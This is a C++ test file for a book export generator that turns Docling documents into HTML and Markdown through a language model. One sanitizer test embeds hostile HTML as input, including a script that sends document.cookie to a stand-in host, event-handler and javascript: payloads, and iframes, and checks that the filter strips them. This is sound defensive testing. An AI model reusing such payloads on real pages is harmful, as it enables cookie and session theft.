/*
 * Runs the book export generator against a scripted Ollama server and a development model, then
 * checks the files, prompts and pipeline records it produces. In the fixture tests the fake's
 * handler reads the wanted pages and format back out of each prompt and answers with a matching
 * fragment, so one handler can serve parallel requests in whatever order they arrive. TMPDIR
 * points into a per-test folder, which lets the tests see whether a work folder is left behind.
 * Other tests call the `book_export` functions directly to pin down answer checking, HTML
 * filtering, document layout and exact prompt text. Several expected strings are compared byte for
 * byte, so a change of wording or spacing in the generator has to be repeated here.
 */
#include "analysis/book_export_generator.h"

#include "analysis/book_export_prompt.h"
#include "model/json_codec.h"
#include "model/tomelet_error.h"
#include "platform/core/files.h"

#include "dev_model_fixture.h"
#include "fake_ollama.h"
#include "test_support.h"

#include <gtest/gtest.h>

#include <regex>

namespace tomelet::analysis {
namespace {

using json::Json;
using tomelet::testing::FakeOllamaReply;
using Pages = std::vector<std::int64_t>;

// Inclusive at both ends: `range(13, 24)` gives twelve pages. When `last` is below `first` the
// loop doesn't run and the result is empty.
Pages range(std::int64_t first, std::int64_t last) {
    Pages pages;
    for (auto n = first; n <= last; ++n) pages.push_back(n);
    return pages;
}

// A DoclingDocument with one body text per page.
std::string doclingDocument(std::int64_t pageCount) {
    // `pages` is keyed by the page number as a string, while `texts` is a flat list tied to its
    // page through `prov`. The text carries its page number, so a test can tell from the output
    // which page a passage came from.
    Json pages = Json::object();
    Json texts = Json::array();
    for (std::int64_t n = 1; n <= pageCount; ++n) {
        pages[std::to_string(n)] = Json{{"page_no", n}};
        texts.push_back(Json{{"text", "本文" + std::to_string(n)}, {"prov", Json::array({Json{{"page_no", n}}})}});
    }
    return Json{{"schema_name", "DoclingDocument"}, {"pages", pages}, {"texts", texts}}.dump();
}

// The page count is set apart from the document's own, because the generator takes both and a test
// may make them differ.
Book exportBook(std::int64_t pageCount, std::string title = "川のある風景") {
    Book b;
    b.id = "B1";
    b.title = std::move(title);
    b.pageCount = pageCount;
    return b;
}

// What a request asks for, read back from its prompt.
struct Asked {
    // These members stay an aggregate, which lets the split test write `{BookExportFormat::html,
    // 1, 6}` to describe a run without any request.
    BookExportFormat format = BookExportFormat::markdown;
    std::int64_t first = 0;
    std::int64_t last = 0;
    // Goes through the production `jobKey`, so a request compares directly with names such as
    // `html-13-24`.
    std::string key() const { return book_export::jobKey(format, range(first, last)); }
};

// Recovers the format and page range from the user message, at index 1 after the system text.
// `prompt` is a named local because `match` keeps iterators into it until the two numbers are
// read.
Asked asked(const Json& request) {
    const std::string prompt = request["messages"][1]["content"];
    std::smatch match;
    // Compiled once: the fake answers on several server threads at once, and
    // compiling a pattern fills the locale's shared character tables.
    static const std::regex pagesLine("pages ([0-9]+)-([0-9]+)\\.\\n");
    // An expectation doesn't stop the function. With no match the captures are empty and
    // `std::stoll` below throws, so a prompt without its page line can't pass for pages 0-0.
    EXPECT_TRUE(std::regex_search(prompt, match, pagesLine)) << prompt;
    Asked a;
    // The Markdown instruction is the only mark looked for; a prompt without it counts as HTML.
    // Rewording that sentence in the prompt would make each Markdown request get an HTML fragment
    // here.
    a.format = prompt.find("Produce polished Markdown") != std::string::npos ? BookExportFormat::markdown
                                                                               : BookExportFormat::html;
    a.first = std::stoll(match[1]);
    a.last = std::stoll(match[2]);
    return a;
}

// A well-formed fragment of the asked pages, skipping `missing`.
std::string fragment(const Asked& a, std::int64_t missing = 0) {
    // Pages start at 1, so the default `missing` of 0 matches none and the fragment is complete.
    // Passing 5 for pages 1-12 leaves eleven markers, which the acceptance check must refuse.
    std::string out;
    for (auto n = a.first; n <= a.last; ++n) {
        if (n == missing) continue;
        if (a.format == BookExportFormat::markdown)
            out += "<!-- tomelet-page=" + std::to_string(n) + " -->\n\n本文" + std::to_string(n) + "\n\n";
        else
            out += "<section data-tomelet-page=\"" + std::to_string(n) + "\"><p>本文" + std::to_string(n) +
                   "</p></section>\n";
    }
    return out;
}

// Wraps content in the JSON object the output schema asks for. Going through `dump()` escapes
// quotes and newlines, which fragments are full of.
std::string answer(const std::string& content) { return Json{{"content", content}}.dump(); }

class BookExportGeneratorTest : public ::testing::Test {
protected:
    tomelet::testing::TemporaryDirectory dir;
    // Declared after `dir` because its value is built from it; members are also destroyed in
    // reverse, so the environment is restored before the folder object goes. The `tmp` folder
    // itself is only created in `SetUp`.
    tomelet::testing::ScopedEnvironment tmp{"TMPDIR", (dir / "tmp").string()};
    std::shared_ptr<Settings> settings = std::make_shared<Settings>(dir / "settings.json");
    tomelet::testing::FakeOllama ollama;
    // Every progress call in order, as text and fraction.
    std::vector<std::pair<std::string, double>> reports;

    void SetUp() override {
        std::filesystem::create_directories(dir / "tmp");
        settings->set(llm::settingsKeys::provider, "ollama");
        settings->set(llm::settingsKeys::ollamaBaseURL, ollama.baseURL());
        settings->set(llm::settingsKeys::ollamaModel, "qwen3-vl");
    }

    // Twelve pages to a chunk and four jobs at a time; the tests' chunk boundaries and batch
    // contents follow from these two numbers. The empty environment and in-memory key ring keep
    // the machine's own settings and keys out of the provider choice.
    CodexBookExportGenerator generator() {
        llm::ProviderSelectionContext context;
        context.settings = llm::AISettingsSources{Environment::empty(), settings};
        context.keyRing = std::make_shared<llm::MemoryKeyRing>();
        return CodexBookExportGenerator(12, 4, context);
    }

    // `documentPages` sizes the Docling document while the book carries its own count. The 64
    // characters have the length of a SHA-256 in hex, and the same string is later looked for in
    // each artifact.
    LocalBookExportBundle generate(const Book& b, std::int64_t documentPages, std::set<BookExportFormat> formats) {
        BookDocumentManifest manifest;
        manifest.documentSha256 = std::string(64, 'd');
        return generator().generate(b, manifest, doclingDocument(documentPages), formats,
                                    [this](const std::string& text, double fraction) {
                                        // Appends without a lock, so the generator must not make
                                        // two progress calls at the same time.
                                        reports.emplace_back(text, fraction);
                                    });
    }

    // Lists only entries whose name starts with the export prefix, since `rfind(prefix, 0)` can
    // match nowhere but at position 0. Anything else in the temporary folder is ignored.
    std::vector<std::string> workFolders() const {
        std::vector<std::string> names;
        for (const auto& entry : std::filesystem::directory_iterator(dir / "tmp")) {
            const auto name = entry.path().filename().string();
            if (name.rfind("tomelet-export-", 0) == 0) names.push_back(name);
        }
        return names;
    }
};

TEST(BookExportChunksTest, PagesAreCutIntoRunsOfTheChunkSize) {
    // The last run takes what is left: 30 pages give 12, 12 and 6, and 13 pages leave a run of
    // one. Zero pages give no runs at all rather than one empty run.
    const std::vector<std::pair<std::int64_t, std::vector<Pages>>> cases{
        {1, {range(1, 1)}},
        {12, {range(1, 12)}},
        {13, {range(1, 12), range(13, 13)}},
        {24, {range(1, 12), range(13, 24)}},
        {30, {range(1, 12), range(13, 24), range(25, 30)}},
        {0, {}},
    };
    for (const auto& [pageCount, chunks] : cases)
        EXPECT_EQ(CodexBookExportGenerator::pageChunks(pageCount, 12), chunks) << pageCount;
    EXPECT_EQ(book_export::jobKey(BookExportFormat::html, range(13, 24)), "html-13-24");
    // Without pages there is no first or last to name, and the key falls back to zeros.
    EXPECT_EQ(book_export::jobKey(BookExportFormat::markdown, {}), "markdown-0-0");
}

TEST_F(BookExportGeneratorTest, BothFormatsOfThreeChunksRunAsSixJobsInBatchesOfFour) {
    ollama.setChatHandler([](const Json& request) { return FakeOllamaReply::answer(answer(fragment(asked(request)))); });
    // The document knows 25 pages, the book 30: the extra pages are asked for too.
    const auto bundle = generate(exportBook(30, "A&B<C"), 25, {BookExportFormat::markdown, BookExportFormat::html});

    const auto requests = ollama.chatRequests();
    ASSERT_EQ(requests.size(), 6u);
    // Compared as a set because the four jobs of a batch run together and may reach the server in
    // any order. Only the boundary is fixed: two formats times three chunks make six jobs, HTML
    // first, so the first four are all of HTML plus the first Markdown run.
    std::set<std::string> firstBatch;
    for (std::size_t i = 0; i < 4; ++i) firstBatch.insert(asked(requests[i]).key());
    EXPECT_EQ(firstBatch, (std::set<std::string>{"html-1-12", "html-13-24", "html-25-30", "markdown-1-12"}));
    std::set<std::string> secondBatch{asked(requests[4]).key(), asked(requests[5]).key()};
    EXPECT_EQ(secondBatch, (std::set<std::string>{"markdown-13-24", "markdown-25-30"}));

    // Every request: the system text, the schema, the prompt naming its source file.
    for (const auto& request : requests) {
        EXPECT_EQ(request["messages"][0]["content"], std::string(book_export::developerInstructions()));
        EXPECT_EQ(request["format"], book_export::outputSchema().toJSON());
        const auto a = asked(request);
        const std::string prompt = request["messages"][1]["content"];
        // The file name is worked out from the range the prompt asks for, then the whole expected
        // prompt is rebuilt from it. It must be a prefix of the message; text after it is not
        // checked here. The title appears as `A&B<C`, unescaped.
        const auto fileName = book_export::sourceFileName(a.format, range(a.first, a.last));
        EXPECT_EQ(prompt.rfind(book_export::chunkPrompt(a.format, range(a.first, a.last), fileName, "A&B<C"), 0), 0u);
    }

    // One opening report, one for each of the six jobs and one closing report.
    ASSERT_EQ(reports.size(), 8u);
    EXPECT_EQ(reports.front(), (std::pair<std::string, double>{"書き出しデータを準備中", 0}));
    for (std::size_t i = 1; i <= 6; ++i) {
        // The fraction counts finished jobs, so report 3 carries 3/6 whichever job of the batch it
        // belongs to.
        EXPECT_DOUBLE_EQ(reports[i].second, static_cast<double>(i) / 6) << i;
        EXPECT_NE(reports[i].first.find("を整えています（" + std::to_string(i) + "/6）"), std::string::npos);
    }
    // Inside the first batch the format named at a given position isn't asserted, but the second
    // batch holds Markdown jobs only, so the fifth report can be fixed word for word.
    EXPECT_EQ(reports[5].first, "Markdownを整えています（5/6）");
    EXPECT_EQ(reports.back(), (std::pair<std::string, double>{"書き出しデータを生成しました", 1}));

    // The bundle: HTML then Markdown, in a folder the caller now owns.
    ASSERT_EQ(bundle.artifacts.size(), 2u);
    EXPECT_EQ(bundle.temporaryDirectory.parent_path(), dir / "tmp");
    EXPECT_EQ(bundle.temporaryDirectory.filename().string().rfind("tomelet-export-", 0), 0u);
    // HTML comes first although the caller's set was written with Markdown first.
    EXPECT_EQ(bundle.artifacts[0].format, BookExportFormat::html);
    EXPECT_EQ(bundle.artifacts[0].fileURL, bundle.temporaryDirectory / "book.html");
    EXPECT_EQ(bundle.artifacts[1].fileURL, bundle.temporaryDirectory / "book.md");
    // The source files stay in the folder next to the finished books until it is removed.
    EXPECT_TRUE(std::filesystem::exists(bundle.temporaryDirectory / "source-markdown-25-30.md"));
    const auto html = files::readFile(bundle.artifacts[0].fileURL);
    // The HTML title is escaped in both the head and the heading, and the first page's section
    // follows the heading directly.
    EXPECT_NE(html.find("  <title>A&amp;B&lt;C</title>\n"), std::string::npos);
    EXPECT_NE(html.find("  <h1>A&amp;B&lt;C</h1>\n<section data-tomelet-page=\"1\">"), std::string::npos);
    EXPECT_TRUE(html.ends_with("</section>\n</body>\n</html>"));
    const auto markdown = files::readFile(bundle.artifacts[1].fileURL);
    // The Markdown title keeps `&` and `<` as they are, and three empty lines separate it from the
    // first page marker.
    EXPECT_EQ(markdown.rfind("# A&B<C\n\n\n\n<!-- tomelet-page=1 -->", 0), 0u);
    EXPECT_NE(markdown.find("<!-- tomelet-page=30 -->"), std::string::npos);
    EXPECT_TRUE(markdown.ends_with("本文30\n"));

    for (const auto& artifact : bundle.artifacts) {
        EXPECT_EQ(artifact.sourceDocumentSha256, std::string(64, 'd'));
        const auto record = json::parse(artifact.pipeline);
        // The eleven keys are spelled out in full in `PromptAndRecordTexts`; a new key has to be
        // added in both places.
        EXPECT_EQ(record.size(), 11u);
        EXPECT_EQ(record["schemaVersion"], "tomelet.export.v1");
        EXPECT_EQ(record["format"], book_export::rawValue(artifact.format));
        // Thirty pages in runs of twelve make three chunks. The count is per format, so it is 3
        // and not the six jobs that ran.
        EXPECT_EQ(record["chunkCount"], 3);
        EXPECT_EQ(record["chunkPageCount"], 12);
        EXPECT_EQ(record["reasoningEffort"], "default");
        EXPECT_EQ(record["provider"], "ollama:qwen3-vl");
        EXPECT_TRUE(std::regex_match(record["generatedAt"].get<std::string>(),
                                     std::regex("[0-9]{4}-[0-9]{2}-[0-9]{2}T[0-9]{2}:[0-9]{2}:[0-9]{2}Z")));
    }
    // Cleaning up after a successful run is the caller's task. The empty listing shows that no
    // second folder was made.
    bundle.removeTemporaryDirectory();
    EXPECT_TRUE(workFolders().empty());
}

TEST_F(BookExportGeneratorTest, ARunRejectedTwiceIsSplitInHalvesAndJoinedByOneEmptyLine) {
    std::mutex mutex;
    ollama.setChatHandler([&](const Json& request) {
        const auto a = asked(request);
        // The whole run always loses page 5's section; the halves are fine.
        return FakeOllamaReply::answer(answer(fragment(a, a.first == 1 && a.last == 12 ? 5 : 0)));
    });
    const auto bundle = generate(exportBook(12), 12, {BookExportFormat::html});
    std::vector<std::string> keys;
    for (const auto& request : ollama.chatRequests()) keys.push_back(asked(request).key());
    // The run is asked for twice in full before it is cut, and only then come pages 1-6 and 7-12.
    // The order can be compared exactly, as one chunk in one format leaves no other job to overlap
    // and the halves go one after the other.
    EXPECT_EQ(keys, (std::vector<std::string>{"html-1-12", "html-1-12", "html-1-6", "html-7-12"}));
    // Each half gets a source file of its own pages. The extension is `.md` for HTML jobs too,
    // because the projection the model reads is Markdown in both cases.
    EXPECT_TRUE(std::filesystem::exists(bundle.temporaryDirectory / "source-html-1-6.md"));
    EXPECT_TRUE(std::filesystem::exists(bundle.temporaryDirectory / "source-html-7-12.md"));
    const auto html = files::readFile(bundle.artifacts[0].fileURL);
    // The expected halves pass through `acceptedContent`, as the filter may rewrite a fragment;
    // comparing with the raw answer would tie the test to the fake's spacing.
    const auto first = book_export::acceptedContent(answer(fragment({BookExportFormat::html, 1, 6})),
                                                    BookExportFormat::html, range(1, 6));
    const auto second = book_export::acceptedContent(answer(fragment({BookExportFormat::html, 7, 12})),
                                                     BookExportFormat::html, range(7, 12));
    EXPECT_NE(html.find(first + "\n\n" + second + "\n</body>"), std::string::npos);
    // The record counts planned chunks, so splitting a run doesn't raise it.
    EXPECT_EQ(json::parse(bundle.artifacts[0].pipeline)["chunkCount"], 1);
    bundle.removeTemporaryDirectory();
}

TEST_F(BookExportGeneratorTest, FailuresLeaveNoWorkFolder) {
    struct Case {
        std::string name;
        FakeOllamaReply reply;
        // Tells a model answer that was refused from a provider that broke down; both end the
        // export, but under different errors.
        bool invalidExport;
    };
    const std::vector<Case> cases{
        {"provider error", FakeOllamaReply::failure(500, "model crashed"), false},
        // A single page that fails twice fails the export.
        {"refusal", FakeOllamaReply::answer(answer("I can't help with that.")), true},
    };
    for (const auto& c : cases) {
        // The reply is the handler's own: a request of the other format may
        // still be answered after the cases are gone.
        ollama.setChatHandler([reply = c.reply](const Json&) { return reply; });
        try {
            generate(exportBook(1), 1, {BookExportFormat::markdown, BookExportFormat::html});
            ADD_FAILURE() << c.name << ": no error";
        } catch (const Error& e) {
            // `errorAs` gives null for an error of another kind, which makes the left side false.
            // The provider failure therefore passes only if it is not reported as an invalid
            // export.
            const auto* t = errorAs<TomeletError>(e);
            EXPECT_EQ(t && t->errorCase() == TomeletError::Case::invalidBookExport, c.invalidExport) << c.name;
        }
        // No bundle reached the caller in these cases, so the generator itself has to remove the
        // folder when it throws.
        EXPECT_TRUE(workFolders().empty()) << c.name;
    }
    // Nothing to do is refused before any request.
    const auto before = ollama.chatRequests().size();
    // No formats, and then no pages: in both cases there would be no job to run. The unchanged
    // request count shows the refusal comes before the model is asked.
    EXPECT_THROW(generate(exportBook(1), 1, {}), TomeletError);
    EXPECT_THROW(generate(exportBook(0), 0, {BookExportFormat::html}), TomeletError);
    EXPECT_EQ(ollama.chatRequests().size(), before);
}

TEST(BookExportAnswerTest, AnAnswerIsAcceptedOnlyWithEveryPageMarker) {
    const auto md = BookExportFormat::markdown;
    const auto html = BookExportFormat::html;
    std::string allTwelve;
    std::string elevenOfTwelve;
    std::string outOfOrder;
    // Counts down from 12 to 1, so each marker is there but the order is reversed.
    for (int n = 12; n >= 1; --n) outOfOrder += "<!-- tomelet-page=" + std::to_string(n) + " -->\nx\n";
    for (int n = 1; n <= 12; ++n) {
        allTwelve += "<!-- tomelet-page=" + std::to_string(n) + " -->\nx\n";
        if (n < 12) elevenOfTwelve += "<!-- tomelet-page=" + std::to_string(n) + " -->\nx\n";
    }
    struct Case {
        std::string name;
        std::string answer;
        BookExportFormat format;
        Pages pages;
        bool accepted;
    };
    const std::vector<Case> cases{
        {"all twelve", answer(allTwelve), md, range(1, 12), true},
        {"markers 1-11 of 12", answer(elevenOfTwelve), md, range(1, 12), false},
        {"out of order", answer(outOfOrder), md, range(1, 12), true},
        {"json fence", "```json\n" + answer(allTwelve) + "\n```", md, range(1, 12), true},
        {"extra keys", Json{{"content", allTwelve}, {"notes", "ok"}}.dump(), md, range(1, 12), true},
        {"backquotes in content", R"({"content":"<!-- tomelet-page=1 -->\n\u0060\u0060\u0060\ncode"})", md, {1}, false},
        {"blank content", answer(" \n\t "), md, {1}, false},
        {"content not a string", R"({"content":7})", md, {1}, false},
        {"no content", R"({"text":"<!-- tomelet-page=1 -->"})", md, {1}, false},
        {"not JSON", "<!-- tomelet-page=1 -->", md, {1}, false},
        {"page 1 is not page 12", answer("<!-- tomelet-page=12 -->"), md, {1}, false},
        {"double quotes", answer("<section data-tomelet-page=\"7\">x</section>"), html, {7}, true},
        {"single quotes", answer("<section data-tomelet-page='7'>x</section>"), html, {7}, false},
    };
    for (const auto& c : cases) {
        // Both ways out check `accepted`, so a case fails whether a bad answer is let through or a
        // good one is refused.
        try {
            const auto content = book_export::acceptedContent(c.answer, c.format, c.pages);
            EXPECT_TRUE(c.accepted) << c.name;
            EXPECT_EQ(content.find("```"), std::string::npos) << c.name;
        } catch (const TomeletError& e) {
            EXPECT_FALSE(c.accepted) << c.name;
            EXPECT_EQ(e.errorCase(), TomeletError::Case::invalidBookExport) << c.name;
        }
    }
}

TEST(BookExportAnswerTest, HTMLFragmentsKeepOnlyTextStructure) {
    const std::string hostile =
        "<section data-tomelet-page=\"1\" onclick=\"steal()\" style=\"background:url(https://x.test/t)\">"
        "<h2>見出し</h2><script>fetch('https://x.test/'+document.cookie)</script>"
        "<p>本文 <a href=\"javascript:alert(1)\">リンク</a> <a href=\"tomelet://book/B1/page/1\">p.1</a> "
        "<a href=\"#fig-1\">図1</a></p><img src=\"https://x.test/pixel.png\" alt=\"x\">"
        "<figure><img src=\"tomelet://figure/1\" alt=\"図\"><figcaption>図の説明</figcaption></figure>"
        "<iframe src=\"https://x.test\">中身</iframe><style>body{display:none}</style>"
        "<form action=\"https://x.test\"><input name=\"q\"></form><!-- note -->"
        "<table><tr><td colspan=\"2\" onmouseover=\"x()\">1&amp;2</td></tr></table></section>";
    const auto content = book_export::acceptedContent(answer(hostile), BookExportFormat::html, {1});
    for (const char* gone : {"<script", "onclick", "onmouseover", "javascript:", "https://", "<iframe", "<style",
                             "style=", "<form", "<input", "<!--", "中身"})
        EXPECT_EQ(content.find(gone), std::string::npos) << gone << "\n" << content;
    for (const char* kept : {"<section data-tomelet-page=\"1\">", "<h2>見出し</h2>", "本文 <a>リンク</a>",
                             "<a href=\"tomelet://book/B1/page/1\">p.1</a>", "<a href=\"#fig-1\">図1</a>",
                             "<img src=\"tomelet://figure/1\" alt=\"図\">", "<figcaption>図の説明</figcaption>",
                             "<td colspan=\"2\">1&amp;2</td>"})
        EXPECT_NE(content.find(kept), std::string::npos) << kept << "\n" << content;

    // A fragment nested far deeper than any page needs still comes through.
    std::string deep = "<section data-tomelet-page=\"1\">";
    // None of the `div` elements is closed, so the closing `section` arrives with 20000 of them
    // open. The filter must cope with both the depth and the missing end tags without losing the
    // text inside.
    for (int i = 0; i < 20000; ++i) deep += "<div>";
    deep += "底</section>";
    const auto flattened = book_export::acceptedContent(answer(deep), BookExportFormat::html, {1});
    EXPECT_NE(flattened.find("底"), std::string::npos);

    // A marker only present inside something the filter drops doesn't count.
    EXPECT_THROW(book_export::acceptedContent(
                     answer("<section data-tomelet-page=\"1\">a</section><script>'data-tomelet-page=\"2\"'</script>"),
                     BookExportFormat::html, {1, 2}),
                 TomeletError);
}

TEST(BookExportDocumentTest, FileLayouts) {
    // Fragments are joined by one empty line and the file ends with a single newline. An empty
    // title still leaves its heading line.
    EXPECT_EQ(book_export::markdownDocument("Book", {"a", "b"}), "# Book\n\n\n\na\n\nb\n");
    EXPECT_EQ(book_export::markdownDocument("", {"a"}), "# \n\n\n\na\n");
    EXPECT_EQ(book_export::markdownDocument("A&B<C", {"a"}), "# A&B<C\n\n\n\na\n");
    // A title can't plant a page marker that readers of the export would trust.
    EXPECT_EQ(book_export::markdownDocument("<!-- tomelet-page=3 -->", {"a"}), "# &lt;!-- tomelet-page=3 -->\n\n\n\na\n");

    const auto html = book_export::htmlDocument("A&B<C>\"'", {"<section data-tomelet-page=\"1\">a</section>", "b"});
    EXPECT_EQ(html.rfind("<!doctype html>\n<html lang=\"ja\">\n<head>\n  <meta charset=\"utf-8\">\n", 0), 0u);
    // Double quotes become `&quot;` while the single quote is left alone, in the head as in the
    // heading.
    EXPECT_NE(html.find("  <title>A&amp;B&lt;C&gt;&quot;'</title>\n  <style>\n"), std::string::npos);
    EXPECT_NE(html.find("    [data-tomelet-page] { margin-block: 2rem; }\n  </style>\n</head>\n<body>\n"),
              std::string::npos);
    EXPECT_TRUE(html.ends_with("  <h1>A&amp;B&lt;C&gt;&quot;'</h1>\n<section data-tomelet-page=\"1\">a</section>\nb\n"
                               "</body>\n</html>"));
    // Without fragments the layout keeps its line break, hence the empty line before the closing
    // body tag.
    EXPECT_TRUE(book_export::htmlDocument("", {}).ends_with("  <h1></h1>\n\n</body>\n</html>"));
    // The book's language, when it is a tag; anything else can't reach the markup.
    for (auto [language, lang] : {std::pair{"en", "en"}, std::pair{"zh-Hant", "zh-Hant"}, std::pair{"", "ja"},
                                  std::pair{"en\" onload=\"x", "ja"}, std::pair{"-en", "ja"}}) {
        EXPECT_NE(book_export::htmlDocument("t", {}, language).find("<html lang=\"" + std::string(lang) + "\">\n"),
                  std::string::npos)
            << language;
    }
}

TEST(BookExportPromptTest, PromptAndRecordTexts) {
    const auto prompt = book_export::chunkPrompt(BookExportFormat::markdown, range(13, 24),
                                                 book_export::sourceFileName(BookExportFormat::markdown, range(13, 24)),
                                                 "川");
    // Prefix and suffix are fixed word for word; the rules between them can change without
    // touching this test.
    EXPECT_EQ(prompt.rfind("Read source-markdown-13-24.md, a deterministic Docling projection for “川” pages 13-24.\n"
                           "Produce polished Markdown for these pages.\n- Correct heading hierarchy",
                           0),
              0u);
    EXPECT_TRUE(prompt.ends_with("- Do not wrap the result in a Markdown fence.\n"
                                 "Return the Markdown in the JSON `content` field."));
    const auto htmlPrompt = book_export::chunkPrompt(BookExportFormat::html, {1}, "source-html-1-1.md", "T");
    EXPECT_NE(htmlPrompt.find("\n- Create exactly one `<section data-tomelet-page=\"N\">…</section>` for every input "
                              "page, in ascending order.\n"),
              std::string::npos);
    EXPECT_TRUE(htmlPrompt.ends_with("HTML fence.\nReturn the HTML in the JSON `content` field."));
    EXPECT_EQ(book_export::outputSchema().toJSON(),
              json::parse(R"({"type":"object","additionalProperties":false,"required":["content"],)"
                          R"("properties":{"content":{"type":"string","minLength":1}}})"));

    // Keys come out in alphabetical order and the slash in the model name is written as `\/`. A
    // missing reasoning effort is recorded as `default` instead of being dropped, so the set of
    // keys stays the same.
    EXPECT_EQ(CodexBookExportGenerator::pipelineRecord(BookExportFormat::html, {"codex", "gpt/5", std::nullopt},
                                                       "abc", 12, 3, "2026-01-05T09:30:00Z"),
              R"({"chunkCount":3,"chunkPageCount":12,"executionLocation":"local-mac","format":"html",)"
              R"("generatedAt":"2026-01-05T09:30:00Z","model":"gpt\/5","provider":"codex","reasoningEffort":)"
              R"("default","schemaVersion":"tomelet.export.v1","source":"docling+llm","sourceDocumentSha256":"abc"})");

    // Each page of the source text opens with its marker, then its own projection.
    const auto source = book_export::sourceProjection(exportBook(2), json::parse(doclingDocument(2)), {1, 2});
    EXPECT_EQ(source.rfind("<!-- tomelet-page=1 -->\n", 0), 0u);
    EXPECT_NE(source.find("本文1"), std::string::npos);
    // The order proves that page 1's text ends before the second marker, which must start on a
    // line of its own.
    EXPECT_LT(source.find("本文1"), source.find("\n<!-- tomelet-page=2 -->\n"));
    EXPECT_NE(source.find("本文2"), std::string::npos);
}

class BookExportDevModelTest : public tomelet::testing::DevModelTest {};

// The development model's answers pass the generator's checks, so the
// import road ends with both exports where no real model is at hand.
TEST_F(BookExportDevModelTest, TheDevelopmentModelWritesBothExports) {
    tomelet::testing::TemporaryDirectory dir;
    tomelet::testing::ScopedEnvironment tmp{"TMPDIR", dir.path().string()};
    BookDocumentManifest manifest;
    manifest.documentSha256 = std::string(64, 'a');
    // Uses the default-constructed generator rather than the fixture's explicit sizes and context,
    // and passes an empty progress callback, so the generator has to accept having no listener.
    const auto bundle = CodexBookExportGenerator().generate(exportBook(14, "R&D"), manifest, doclingDocument(14),
                                                            {BookExportFormat::markdown, BookExportFormat::html}, {});
    ASSERT_EQ(bundle.artifacts.size(), 2u);
    const auto html = files::readFile(bundle.artifacts[0].fileURL);
    const auto markdown = files::readFile(bundle.artifacts[1].fileURL);
    for (std::int64_t page = 1; page <= 14; ++page) {
        const auto n = std::to_string(page);
        EXPECT_NE(html.find("<section data-tomelet-page=\"" + n + "\">"), std::string::npos) << page;
        EXPECT_NE(html.find("<p>本文" + n + "</p>"), std::string::npos) << page;
        // The page number is followed by ` -->`, and the text below by a newline, so page 1 can't
        // be satisfied by the output for pages 10 to 14.
        EXPECT_NE(markdown.find("<!-- tomelet-page=" + n + " -->\n\n"), std::string::npos) << page;
        EXPECT_NE(markdown.find("本文" + n + "\n"), std::string::npos) << page;
    }
    EXPECT_EQ(markdown.rfind("# R&D\n\n\n\n<!-- tomelet-page=1 -->", 0), 0u);
    EXPECT_NE(html.find("<h1>R&amp;D</h1>"), std::string::npos);
    bundle.removeTemporaryDirectory();
}

// A manual's listing: shell prompts, comment lines, raw HTML. Every line of
// the page comes out in both exports as the page prints it, as text: the
// projection escapes the book's words and the model keeps them.
TEST_F(BookExportDevModelTest, EveryLineOfAPageIsInBothExportsWhateverItBeginsWith) {
    tomelet::testing::TemporaryDirectory dir;
    tomelet::testing::ScopedEnvironment tmp{"TMPDIR", dir.path().string()};
    struct Line {
        std::string printed;
        std::string markdown;
        std::string html;
    };
    // Each entry gives the line as printed and as it must appear in each format. Markdown puts a
    // backslash before the leading sign only, so `## two hashes` becomes `\## two hashes`; HTML
    // needs no such escape. Angle brackets become entities in both.
    const std::vector<Line> listing = {
        {"# dmesg -n3", "\\# dmesg -n3", "# dmesg -n3"},
        {"# /etc/fstab: static file system information.", "\\# /etc/fstab: static file system information.",
         "# /etc/fstab: static file system information."},
        {"#", "\\#", "#"},
        {"## two hashes", "\\## two hashes", "## two hashes"},
        {"<script>alert(1)</script>", "&lt;script&gt;alert(1)&lt;/script&gt;", "&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"[x](javascript:alert(1))", "\\[x](javascript:alert(1))", "[x](javascript:alert(1))"},
        {"- a dash", "\\- a dash", "- a dash"},
    };
    std::string text;
    // The lines form a single text item joined by newlines, not one item each, so the test also
    // covers how a multi-line text is taken apart.
    for (const auto& line : listing) text += (text.empty() ? "" : "\n") + line.printed;
    const Json page = Json::array({Json{{"page_no", 1}}});
    const Json document{{"schema_name", "DoclingDocument"},
                        {"pages", {{"1", {{"page_no", 1}}}}},
                        {"texts", Json::array({Json{{"text", "設定の手順"}, {"prov", page}},
                                               Json{{"text", text}, {"prov", page}}})}};
    BookDocumentManifest manifest;
    manifest.documentSha256 = std::string(64, 'a');
    const auto bundle = CodexBookExportGenerator().generate(exportBook(1, "手引き"), manifest, document.dump(),
                                                            {BookExportFormat::markdown, BookExportFormat::html}, {});
    ASSERT_EQ(bundle.artifacts.size(), 2u);
    const auto html = files::readFile(bundle.artifacts[0].fileURL);
    const auto markdown = files::readFile(bundle.artifacts[1].fileURL);
    EXPECT_NE(markdown.find("\n設定の手順\n"), std::string::npos) << markdown;
    EXPECT_NE(html.find("<p>設定の手順</p>"), std::string::npos) << html;
    for (const auto& line : listing) {
        // Newlines on both sides make this a whole-line match. Without them the lone `\#` would be
        // found inside `\# dmesg -n3`.
        EXPECT_NE(markdown.find("\n" + line.markdown + "\n"), std::string::npos) << line.printed << "\n" << markdown;
        EXPECT_NE(html.find("<p>" + line.html + "</p>"), std::string::npos) << line.printed << "\n" << html;
    }
    EXPECT_EQ(markdown.find("<script>"), std::string::npos) << markdown;
    EXPECT_EQ(html.find("<script>"), std::string::npos) << html;
    // The book's title heads the Markdown once; no page repeats it.
    EXPECT_EQ(markdown.rfind("# 手引き\n", 0), 0u) << markdown;
    // The title sits at the very start with no newline before it, so this search finds only a
    // further heading, including a listing line such as `# dmesg -n3` that lost its backslash.
    EXPECT_EQ(markdown.find("\n# "), std::string::npos) << markdown;
    bundle.removeTemporaryDirectory();
}

} // namespace
} // namespace tomelet::analysis
